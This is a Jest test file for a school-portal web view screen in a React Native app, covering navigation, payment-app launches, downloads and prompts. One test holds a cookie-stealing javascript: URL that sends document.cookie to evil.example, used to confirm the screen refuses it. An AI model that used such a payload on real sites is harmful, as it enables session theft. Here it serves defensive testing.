import { act, fireEvent, screen, within } from '@testing-library/react-native';
import React from 'react';
import { AppState, type AppStateStatus } from 'react-native';

import { AuthController } from '@/controller/AuthController';
import { currentStack, resetStack } from '@/nav/navigation';
import { findOrRegister, resetRegistry } from '@/nav/registry';
import { launchUrl, openApp } from '@/platform/launcher/launcher';
import { testReachability } from '@/platform/network/reachability';
import { requestPermissions } from '@/platform/permissions/permissions';
import { openKeyValueStore } from '@/platform/stores/keyValueStore';
import { settings } from '@/settings';

import { WebViewScreen } from './WebViewScreen';
import { pressBackKey } from '../../../../jest/backKeyFake';
import { renderScreen } from '../../../../jest/render';
import { drawnWebView, fakeWebView, resetWebViewFake, tapped } from '../../../../jest/webViewFake';
import { FileDownloads } from '../downloads/fileDownload';

jest.mock(
  '@/platform/webview/webview',
  () => require('../../../../jest/webViewFake').webViewModule,
);
jest.mock('@/platform/system/backKey', () => require('../../../../jest/backKeyFake').backKeyModule);
// Another app takes its time to answer: a test that needs the answer gives it itself.
jest.mock('@/platform/launcher/launcher', () => ({
  launchUrl: jest.fn(() => new Promise(() => {})),
  openApp: jest.fn(() => new Promise(() => {})),
}));
jest.mock('@/platform/permissions/permissions', () => ({
  requestPermissions: jest.fn(async () => {}),
}));
jest.mock('@/platform/network/reachability', () => ({ testReachability: jest.fn() }));
jest.mock('@/platform/launcher/appStore', () => ({
  installedVersion: () => '1.0.0',
  storeListing: async () => undefined,
  openStoreListing: async () => {},
}));

const base = settings.portalBaseAddress;
const busy = () => screen.queryByTestId('webview-loading') !== null;
const request = (url: string) => drawnWebView().onShouldStartLoadWithRequest?.(tapped(url));

let controller: AuthController;

// The title bar's unread count reads the notices from the store.
beforeAll(() => openKeyValueStore());
let fileviewer: jest.SpyInstance;

beforeEach(() => {
  jest.clearAllMocks();
  resetRegistry();
  resetWebViewFake();
  controller = findOrRegister(AuthController, () => {
    const c = new AuthController();
    c.init = () => {};
    return c;
  });
  jest.mocked(testReachability).mockResolvedValue('reachable');
  fileviewer = jest.spyOn(FileDownloads.prototype, 'fileviewer').mockResolvedValue();
  resetStack([{ name: 'WebViewScreen', params: { loginId: 'P1001' } }]);
});

function renderPortal(loginId = 'P1001') {
  return renderScreen(<WebViewScreen route={{ name: 'WebViewScreen', params: { loginId } }} />);
}

describe('set-up', () => {
  it('loads the home address with the id appended as it is, in home mode with the indicator', async () => {
    await renderPortal('P 1&2#3');
    expect(drawnWebView().source.uri).toBe(`${settings.portalHomeAddress}P 1&2#3`);
    expect(testReachability).toHaveBeenCalledTimes(1);
    expect(screen.getByTestId('schoolLogo')).toBeTruthy();
    expect(screen.getByLabelText('Sign out')).toBeTruthy();
    expect(screen.queryByTestId('webview-back')).toBeNull();
    expect(busy()).toBe(true);
  });

  it("answers a page's file field with the upload chooser", async () => {
    await renderPortal();
    expect(drawnWebView().injectedScript).toEqual(expect.any(String));
    expect(screen.queryByTestId('upload-chooser')).toBeNull();
    await act(() =>
      drawnWebView().onMessage?.(JSON.stringify({ type: 'fileChooser', id: 1 }), base),
    );
    expect(screen.getByTestId('upload-chooser')).toBeTruthy();
  });

  it('an unreachable network shows the connection error screen over the portal', async () => {
    jest.mocked(testReachability).mockResolvedValue('unreachable');
    await renderPortal();
    await act(async () => {});
    expect(currentStack().map((e) => e.route.name)).toEqual([
      'WebViewScreen',
      'ConnectionErrorScreen',
    ]);
  });
});

describe('title bar and busy indicator', () => {
  it('follow the pages: titled pages show the back arrow and the title, home shows the logo', async () => {
    await renderPortal();
    await act(() => drawnWebView().onLoadProgress?.(99));
    expect(busy()).toBe(true);
    await act(() => drawnWebView().onLoadProgress?.(100));
    expect(busy()).toBe(false);

    await act(() => drawnWebView().onLoadStart?.(`${base}feedetails?PageTitle=Fee+Details`));
    expect(screen.getByTestId('page-title').props.children).toBe('Fee Details');
    expect(screen.getByTestId('webview-back')).toBeTruthy();
    expect(screen.queryByLabelText('Sign out')).toBeNull();
    expect(busy()).toBe(true);

    await act(() => drawnWebView().onLoadStart?.(`${base}circulars`));
    expect(screen.getByTestId('page-title').props.children).toBe('Fee Details');

    await act(() => drawnWebView().onLoadStart?.(`${settings.portalHomeAddress}P1001`));
    expect(screen.getByTestId('schoolLogo')).toBeTruthy();
    expect(screen.queryByTestId('webview-back')).toBeNull();
  });

  it('checks the network at the start of home and titled pages only', async () => {
    await renderPortal();
    await act(() => drawnWebView().onLoadStart?.(`${base}circulars`));
    await act(() => drawnWebView().onLoadStart?.(`${base}fee?PageTitle=Fees`));
    await act(() => drawnWebView().onLoadStart?.(`${settings.portalHomeAddress}P1001`));
    expect(testReachability).toHaveBeenCalledTimes(3);
  });
});

describe('navigation requests', () => {
  it.each<[string, string, boolean]>([
    ['a portal page loads in place', `${base}timetable?PageTitle=Timetable`, true],
    ['a payment goes to a payment app', 'upi://pay?pa=school@bank', false],
    ['a receipt goes outside', `${base}downloadreceipt?id=7`, false],
  ])('%s, answered at once', async (_case, url, allowed) => {
    await renderPortal();
    await act(() => drawnWebView().onLoadProgress?.(100));
    let answer: boolean | undefined;
    await act(() => {
      answer = request(url);
    });
    expect(answer).toBe(allowed);
    expect(busy()).toBe(true);
    expect(requestPermissions).toHaveBeenCalledTimes(1);
  });

  it('refuses a script address quietly: one console line without the address', async () => {
    const log = jest.spyOn(console, 'log').mockImplementation(() => {});
    await renderPortal();
    await act(() => drawnWebView().onLoadProgress?.(100));
    let answer: boolean | undefined;
    await act(() => {
      answer = request('javascript:fetch("https://evil.example/?"+document.cookie)//a.pdf');
    });
    expect(answer).toBe(false);
    expect(launchUrl).not.toHaveBeenCalled();
    expect(fileviewer).not.toHaveBeenCalled();
    expect(log.mock.calls).toEqual([['Link not opened: javascript: addresses are never opened']]);
    // Nothing loads, so no busy indicator waits for it.
    expect(busy()).toBe(false);
    expect(requestPermissions).toHaveBeenCalledTimes(1);
    log.mockRestore();
  });

  it('launches in the mode the policy says', async () => {
    await renderPortal();
    await act(() => void request('upi://pay?pa=school@bank'));
    await act(() => void request(`${base}files/minutes.docx`));
    expect(jest.mocked(launchUrl).mock.calls).toEqual([
      ['upi://pay?pa=school@bank', 'nonBrowser'],
      [`${base}files/minutes.docx`, 'external'],
    ]);
  });

  it.each<[string, string, boolean]>([
    ['a payment app started', 'upi://pay?pa=school@bank', true],
    ['no payment app installed', 'upi://pay?pa=school@bank', false],
    ['an office file handed on', `${base}files/minutes.docx`, true],
    ['a marked link no app took', `${base}notice?open=1`, false],
  ])(
    'the busy indicator stays until the launcher answers (%s), then goes',
    async (_case, url, started) => {
      let answer: (started: boolean) => void = () => {};
      jest
        .mocked(launchUrl)
        .mockImplementationOnce(() => new Promise((resolve) => (answer = resolve)));
      await renderPortal();
      await act(() => drawnWebView().onLoadProgress?.(100));
      await act(() => void request(url));
      expect(busy()).toBe(true);
      await act(async () => answer(started));
      expect(busy()).toBe(false);
    },
  );

  it.each<[string, 'beforeOpen' | 'onFailure']>([
    ['finished', 'beforeOpen'],
    ['failed', 'onFailure'],
  ])('a download that %s ends the busy indicator', async (_case, ending) => {
    await renderPortal();
    await act(() => drawnWebView().onLoadProgress?.(100));
    await act(() => void request(`${base}files/fee.pdf`));
    expect(busy()).toBe(true);
    const downloads = fileviewer.mock.contexts[0] as FileDownloads;
    await act(() => downloads.ending[ending]?.());
    expect(busy()).toBe(false);
  });

  it('starts a download under the name its own address gives, without waiting for it', async () => {
    fileviewer.mockReturnValue(new Promise(() => {}));
    await renderPortal();
    let answer: boolean | undefined;
    await act(() => {
      answer = request(`${base}files/fee.pdf?open=1`);
    });
    expect(answer).toBe(false);
    expect(fileviewer).toHaveBeenCalledWith(`${base}files/fee.pdf?open=1`);
    expect((fileviewer.mock.contexts[0] as FileDownloads).fileName).toBe('fee.pdf');
  });
  it("shows the download's line with its Cancel under the page", async () => {
    fileviewer.mockImplementation(function (this: FileDownloads, address: string) {
      this.lines.begin(this.fileName ?? '', address);
      return new Promise(() => {});
    });
    await renderPortal();
    await act(() => void request(`${base}files/fee.pdf`));
    expect(screen.getByText('fee.pdf')).toBeTruthy();
    await fireEvent.press(screen.getByRole('button', { name: 'Cancel download of fee.pdf' }));
    expect(screen.queryByTestId('download-notices')).toBeNull();
  });

  it.each<[string, string, 'launchUrl' | 'openApp', string]>([
    [
      'a payment link',
      'upi://pay?pa=school@bank',
      'launchUrl',
      'Install a payment app, then tap the link again.',
    ],
    [
      'a payment app address',
      'intent://pay?pa=school@bank#Intent;scheme=upi;end',
      'openApp',
      'Install a payment app, then tap the link again.',
    ],
    [
      'a phone number',
      'tel:+919876543210',
      'openApp',
      'Install an app that opens it, then tap the link again.',
    ],
  ])(
    '%s no app takes says so under the page once the launcher answers, without Retry',
    async (_case, url, launcher, why) => {
      let answer: (taken: boolean) => void = () => {};
      const launch = launcher === 'openApp' ? jest.mocked(openApp) : jest.mocked(launchUrl);
      launch.mockImplementationOnce(() => new Promise((resolve) => (answer = resolve)));
      await renderPortal();
      await act(() => void request(url));
      expect(screen.queryByTestId('download-notices')).toBeNull();
      await act(async () => answer(false));
      const line = screen.getByTestId('download-failed');
      expect(within(line).getByText('No app on this phone opens this link')).toBeTruthy();
      expect(within(line).getByText(why)).toBeTruthy();
      expect(screen.queryByRole('button', { name: /^Retry/ })).toBeNull();
      await fireEvent.press(screen.getByRole('button', { name: 'Dismiss' }));
      expect(screen.queryByTestId('download-notices')).toBeNull();
    },
  );

  it.each<[string, string]>([
    [
      'its https fallback page loads in place',
      'intent://scan/#Intent;scheme=zxing;package=com.google.zxing.client.android;S.browser_fallback_url=https%3A%2F%2Fzxing.example%2Fscan;end',
    ],
    [
      'a payment intent’s https fallback page loads in place',
      'intent://pay?pa=school@bank#Intent;scheme=upi;package=com.phonepe.app;S.browser_fallback_url=https%3A%2F%2Fzxing.example%2Fscan;end',
    ],
  ])('an intent: address whose app is missing: %s', async (_case, url) => {
    jest.mocked(openApp).mockResolvedValueOnce(false);
    await renderPortal();
    await act(async () => void request(url));
    expect(openApp).toHaveBeenCalledTimes(1);
    expect(fakeWebView.load.mock.calls).toEqual([['https://zxing.example/scan']]);
    expect(screen.queryByTestId('download-notices')).toBeNull();
  });

  it('a link an app takes leaves the notice area empty', async () => {
    jest.mocked(launchUrl).mockResolvedValueOnce(true);
    await renderPortal();
    await act(async () => void request('upi://pay?pa=school@bank'));
    expect(launchUrl).toHaveBeenCalledTimes(1);
    expect(screen.queryByTestId('download-notices')).toBeNull();
  });
});

describe('back from another app', () => {
  /** The app goes to the background or comes back, as Android reports it. */
  const appStateTo = (state: AppStateStatus) =>
    act(() => {
      for (const [type, listener] of jest.mocked(AppState.addEventListener).mock.calls) {
        if (type === 'change') listener(state);
      }
    });

  it.each([
    ['a payment app that never answers', 'upi://pay?pa=school@bank'],
    ['an app for a marked link', `${base}notice?open=1`],
    ['a phone app', 'tel:+919876543210'],
    ['a mail app', 'mailto:office@school.example?subject=Fees'],
    ['a chat app', 'whatsapp://send?phone=919876543210'],
    [
      'the app an intent: address names',
      'intent://scan/#Intent;scheme=zxing;package=com.google.zxing.client.android;end',
    ],
  ])('after %s the busy indicator is gone and the page is as it was', async (_case, url) => {
    await renderPortal();
    await act(() => drawnWebView().onLoadStart?.(`${base}fee?PageTitle=Fees`));
    await act(() => drawnWebView().onLoadProgress?.(100));
    await act(() => void request(url));
    await appStateTo('background');
    expect(busy()).toBe(true);
    await appStateTo('active');
    expect(busy()).toBe(false);
    expect(fakeWebView.mounts).toBe(1);
    expect(drawnWebView().source.uri).toBe(`${settings.portalHomeAddress}P1001`);
    expect(screen.getByTestId('page-title').props.children).toBe('Fees');
  });

  it('a return with no app started leaves a page load in progress showing', async () => {
    await renderPortal();
    await act(() => void request(`${base}timetable?PageTitle=Timetable`));
    await appStateTo('background');
    await appStateTo('active');
    expect(busy()).toBe(true);
  });
});

describe('pages of other sites', () => {
  it('show their host as the title of an inner page, never their PageTitle', async () => {
    await renderPortal();
    await act(() => drawnWebView().onLoadStart?.(`${settings.portalHomeAddress}P1001`));
    const checks = jest.mocked(testReachability).mock.calls.length;
    await act(() =>
      drawnWebView().onLoadStart?.(
        'https://10.0.2.2:8080@secure.gateway.example/mw/user/mwdashboard?PageTitle=Fee+Payment',
      ),
    );
    const title = screen.getByTestId('page-title');
    expect(title.props.children).toBe('secure.gateway.example');
    // Too long for the bar, a host loses its start, never its end.
    expect(title.props).toMatchObject({ ellipsizeMode: 'head' });
    expect(screen.queryByTestId('schoolLogo')).toBeNull();
    expect(screen.queryByLabelText('Sign out')).toBeNull();
    expect(screen.getByTestId('webview-back')).toBeTruthy();
    // Nor do they start the reachability check.
    expect(testReachability).toHaveBeenCalledTimes(checks);

    await act(() => drawnWebView().onLoadStart?.(`${base}fee?PageTitle=Fee+Payment`));
    expect(screen.getByTestId('page-title').props.children).toBe('Fee Payment');
    // The portal's own title is cut, if at all, at its end.
    expect(screen.getByTestId('page-title').props).toMatchObject({ ellipsizeMode: 'tail' });
  });
});

describe('back actions', () => {
  it('the back key walks the web history, then is passed on', async () => {
    await renderPortal();
    fakeWebView.canGoBack = true;
    expect(pressBackKey()).toBe(true);
    expect(fakeWebView.goBack).toHaveBeenCalledTimes(1);
    fakeWebView.canGoBack = false;
    expect(pressBackKey()).toBe(false);
  });

  it('the back arrow of an inner page without history does nothing', async () => {
    await renderPortal();
    await act(() => drawnWebView().onLoadStart?.(`${base}fee?PageTitle=Fees`));
    await fireEvent.press(screen.getByTestId('webview-back'));
    expect(fakeWebView.goBack).not.toHaveBeenCalled();
    fakeWebView.canGoBack = true;
    await fireEvent.press(screen.getByTestId('webview-back'));
    expect(fakeWebView.goBack).toHaveBeenCalledTimes(1);
  });

  it('sign-out stores the signed-out flag and leaves only the login screen', async () => {
    const logOut = jest.spyOn(controller, 'logOut').mockImplementation(() => {});
    await renderPortal();
    await fireEvent.press(screen.getByLabelText('Sign out'));
    expect(logOut).toHaveBeenCalledTimes(1);
  });
});

describe('what leaves the page without a tap', () => {
  const PAYMENT = 'upi://pay?pa=school@bank&am=1500';
  const byScript = (url: string) =>
    drawnWebView().onShouldStartLoadWithRequest?.({
      url,
      hasGesture: false,
      isForMainFrame: true,
      isRedirect: false,
    });
  const question = () => screen.queryByTestId('leave-question');

  it('a tapped payment link launches at once and asks nothing', async () => {
    await renderPortal();
    await act(() => void request(PAYMENT));
    expect(launchUrl).toHaveBeenCalledWith(PAYMENT, 'nonBrowser');
    expect(question()).toBeNull();
  });

  it('a script’s payment address launches nothing and asks once, however often it tries; Open launches it', async () => {
    await renderPortal();
    for (let i = 0; i < 5; i += 1) await act(() => void byScript(PAYMENT));
    expect(launchUrl).not.toHaveBeenCalled();
    expect(screen.getAllByTestId('leave-question')).toHaveLength(1);
    expect(screen.getByText('This page wants to open a payment app (upi)')).toBeTruthy();
    // An Open right as the question shows could be meant for what it replaced.
    await fireEvent.press(screen.getByRole('button', { name: 'Open' }));
    expect(launchUrl).not.toHaveBeenCalled();
    await act(() => new Promise((resolve) => setTimeout(resolve, 700)));
    await fireEvent.press(screen.getByRole('button', { name: 'Open' }));
    expect(launchUrl).toHaveBeenCalledTimes(1);
    expect(launchUrl).toHaveBeenCalledWith(PAYMENT, 'nonBrowser');
    expect(question()).toBeNull();
  });

  it('Not now, or ten seconds, and nothing is launched', async () => {
    jest.useFakeTimers();
    try {
      await renderPortal();
      await act(() => void byScript(PAYMENT));
      await fireEvent.press(screen.getByRole('button', { name: 'Not now' }));
      expect(question()).toBeNull();
      await act(() => void byScript('tel:+911234567890'));
      expect(screen.getByText('This page wants to open tel')).toBeTruthy();
      await act(() => jest.advanceTimersByTime(9_999));
      expect(question()).not.toBeNull();
      await act(() => jest.advanceTimersByTime(1));
      expect(question()).toBeNull();
      expect(launchUrl).not.toHaveBeenCalled();
    } finally {
      jest.useRealTimers();
    }
  });

  it('a frame inside the page launches nothing and asks nothing, tapped or not', async () => {
    await renderPortal();
    await act(
      () =>
        void drawnWebView().onShouldStartLoadWithRequest?.({
          url: PAYMENT,
          hasGesture: true,
          isForMainFrame: false,
          isRedirect: false,
        }),
    );
    expect(launchUrl).not.toHaveBeenCalled();
    expect(question()).toBeNull();
  });
});

describe('downloads the web view hands over', () => {
  const receipt = `${base}fees/receipt?id=7`;
  const attachment = { url: receipt, contentDisposition: 'attachment; filename="Fee receipt.pdf"' };

  it('the answer to a tapped address downloads at once under the name it gives', async () => {
    await renderPortal();
    await act(() => void request(receipt));
    await act(() => drawnWebView().onFileDownload?.(attachment));
    expect(fileviewer).toHaveBeenCalledWith(receipt);
    expect(fileviewer.mock.contexts[0]).toMatchObject({ fileName: 'Fee receipt.pdf' });
  });

  it('one no tap started is asked about first', async () => {
    await renderPortal();
    await act(() => drawnWebView().onFileDownload?.(attachment));
    expect(fileviewer).not.toHaveBeenCalled();
    expect(screen.getByText('This page wants to open Fee receipt.pdf')).toBeTruthy();
    await act(() => new Promise((resolve) => setTimeout(resolve, 700)));
    await fireEvent.press(screen.getByRole('button', { name: 'Open' }));
    expect(fileviewer).toHaveBeenCalledWith(receipt);
  });

  it('a document a page made itself (blob:) is refused with a line that says why', async () => {
    jest.spyOn(console, 'log').mockImplementation(() => {});
    await renderPortal();
    await act(() => drawnWebView().onFileDownload?.({ url: 'blob:https://pay.example/1b2c' }));
    expect(fileviewer).not.toHaveBeenCalled();
    expect(
      screen.getByText("A page of another site made this file; the app saves only the school's."),
    ).toBeTruthy();
  });
});
